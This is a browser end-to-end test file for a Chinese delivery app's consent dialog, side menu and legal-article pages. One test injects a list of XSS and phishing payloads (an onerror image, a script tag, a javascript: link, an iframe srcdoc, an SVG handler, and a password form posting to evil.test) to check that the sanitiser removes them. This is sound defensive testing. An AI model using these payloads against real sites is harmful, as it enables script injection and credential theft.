import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { baseUrl, launchBrowser, newPhonePage, openAndLogIn, pageErrors } from './support/browser';

const CONSENT_TITLE = '欢迎使用沐禾驿达';

async function article(identify: string): Promise<string> {
  const res = await fetch(`${baseUrl()}/user/article`, { method: 'POST', body: new URLSearchParams({ identify }) });
  return String(((await res.json()) as { data: { content?: unknown } }).data.content ?? '');
}

async function publish(identify: string, content: string): Promise<void> {
  const res = await fetch(`${baseUrl()}/sandbox/article`, { method: 'POST', body: new URLSearchParams({ identify, content }) });
  expect(res.status).toBe(200);
}

/** Markup an attacker might slip into an article; each piece would set `window.__hit` if it ran. */
const HOSTILE = [
  '<img src="x" onerror="window.__hit = \'img\'">',
  '<script>window.__hit = "script"</script>',
  '<a id="evil" href="javascript:window.__hit=\'link\'">点击领取优惠</a>',
  '<iframe srcdoc="<script>parent.__hit = 1</script>"></iframe>',
  '<svg><animate onbegin="window.__hit = \'svg\'" attributeName="x" dur="1s"/></svg>',
  '<form action="https://evil.test/steal"><input name="pwd" type="password"><button>确认</button></form>',
  '<p style="position:fixed;inset:0;background:#fff">遮盖</p>',
];

describe('first-run consent, side menu and legal texts', () => {
  let browser: Browser;
  beforeAll(async () => {
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser?.close();
  });

  it('asks a first-time user about 3 s after start, and never again once agreed', async () => {
    const page = await newPhonePage(browser, { firstRun: true });
    const errors = pageErrors(page);
    await page.goto(baseUrl());
    const loaded = Date.now();
    await page.locator('.main-car-card').first().waitFor();
    await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor({ timeout: 10_000 });
    expect(Date.now() - loaded).toBeGreaterThan(2000);

    const tick = page.getByRole('checkbox');
    expect(await tick.getAttribute('aria-checked')).toBe('true');
    await tick.click();
    expect(await tick.getAttribute('aria-checked')).toBe('false');
    await page.getByRole('button', { name: '同意并授权' }).click();
    await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor({ state: 'detached' });
    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.isAuth'))).toBe('1');

    await page.reload();
    await page.locator('.main-car-card').first().waitFor();
    await page.waitForTimeout(4000);
    expect(await page.getByRole('heading', { name: CONSENT_TITLE }).count()).toBe(0);
    expect(errors).toEqual([]);
    await page.context().close();
  });

  it('shows the logged-in customer in the side menu opened from the home user icon', async () => {
    const phone = '13700000001';
    const page = await newPhonePage(browser);
    await openAndLogIn(page, phone);

    await page.getByRole('button', { name: '个人中心' }).click();
    const menu = page.getByRole('navigation', { name: '个人菜单' });
    await menu.locator('.slider-phone', { hasText: phone }).waitFor();
    expect(await menu.locator('.slider-nickname').textContent()).toBe('未设置');
    for (const entry of ['优惠券', '我的订单', '我的钱包', '专属司机', '意向司机', '分享', '收费标准', '客服', '设置']) {
      expect(await menu.getByRole('button', { name: entry, exact: true }).count()).toBe(1);
    }
    await page.context().close();
  });

  it('renders a hostile article as text and formatting only', async () => {
    const original = await article('agreement_user');
    await publish('agreement_user', `<h2>第一条 服务内容</h2><ul><li>同城货运</li></ul>${HOSTILE.join('')}<p><strong>结束</strong></p>`);
    const page = await newPhonePage(browser, { firstRun: true });
    try {
      await page.goto(baseUrl());
      await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor({ timeout: 10_000 });
      await page.getByText('《沐禾驿达使用协议》').click();
      await page.locator('.screen-header-title', { hasText: '用户协议' }).waitFor();
      const body = page.locator('.article-body');
      await body.locator('h2', { hasText: '第一条 服务内容' }).waitFor();
      expect(await body.locator('li').textContent()).toBe('同城货运');
      expect(await body.locator('strong').textContent()).toBe('结束');
      await page.locator('#evil').click();
      await page.waitForTimeout(1500);

      expect(await page.evaluate(() => (window as unknown as { __hit?: unknown }).__hit ?? null)).toBeNull();
      const leftovers = await body.evaluate((el) => ({
        tags: [...el.querySelectorAll('script, iframe, form, input, button, style')].map((n) => n.tagName),
        handlers: [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].filter((a) => a.name.startsWith('on')).map((a) => a.name)),
        scripted: [...el.querySelectorAll('[href], [src]')].filter((n) => /^\s*javascript:/i.test(n.getAttribute('href') ?? n.getAttribute('src') ?? '')).length,
        styled: el.querySelectorAll('[style]').length,
      }));
      expect(leftovers).toEqual({ tags: [], handlers: [], scripted: 0, styled: 0 });

      await page.getByRole('button', { name: '返回' }).click();
      await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor();
    } finally {
      await publish('agreement_user', original);
      await page.context().close();
    }
  });
  it('no link of an agreement leaves the app: a place in the text scrolls there, any other link opens a window of its own', async () => {
    const original = await article('agreement_user');
    const filler = Array.from({ length: 40 }, (_, i) => `<p>第${i + 1}款 条款内容条款内容条款内容条款内容。</p>`).join('');
    await publish(
      'agreement_user',
      `<h2 id="s1">第一条</h2><p><a href="#s2">见第二条</a> <a href="#top">回到顶部</a> <a href="/sandbox/health">服务状态</a> <a href="rules.html">规则</a></p>${filler}<h2 id="s2">第二条</h2><p><a href="#top">回到顶部</a></p>${filler}`,
    );
    const page = await newPhonePage(browser, { firstRun: true });
    const errors = pageErrors(page);
    try {
      await page.goto(baseUrl());
      await page.getByRole('heading', { name: CONSENT_TITLE }).waitFor({ timeout: 10_000 });
      await page.getByText('《沐禾驿达使用协议》').click();
      const title = page.locator('.screen-header-title', { hasText: '用户协议' });
      await title.waitFor();
      const body = page.locator('.article-body');
      const main = page.locator('main.screen-main').filter({ has: body });
      const appUrl = page.url();
      const scrollTop = () => main.evaluate((el) => el.scrollTop);

      // a place within the text
      await body.getByRole('link', { name: '见第二条' }).click();
      await expect.poll(scrollTop).toBeGreaterThan(300);
      const offset = await main.evaluate((el) => el.querySelector('#s2')!.getBoundingClientRect().top - el.getBoundingClientRect().top);
      expect(Math.abs(offset)).toBeLessThan(2);
      // "#top" names no place: back to the start of the text, the page stays
      await body.getByRole('link', { name: '回到顶部' }).last().click();
      await expect.poll(scrollTop).toBe(0);
      await page.waitForTimeout(500);
      expect(await title.count()).toBe(1);
      expect(page.url()).toBe(appUrl);

      // links to the backend open outside the app, resolved against it
      for (const [name, path] of [
        ['服务状态', '/sandbox/health'],
        ['规则', '/rules.html'],
      ]) {
        const popup = page.context().waitForEvent('page');
        await body.getByRole('link', { name }).click();
        const opened = await popup;
        await expect.poll(() => opened.url()).toBe(`${baseUrl()}${path}`);
        await opened.close();
        expect(page.url()).toBe(appUrl);
        expect(await title.count()).toBe(1);
      }
      expect(errors).toEqual([]);
    } finally {
      await publish('agreement_user', original);
      await page.context().close();
    }
  });
});
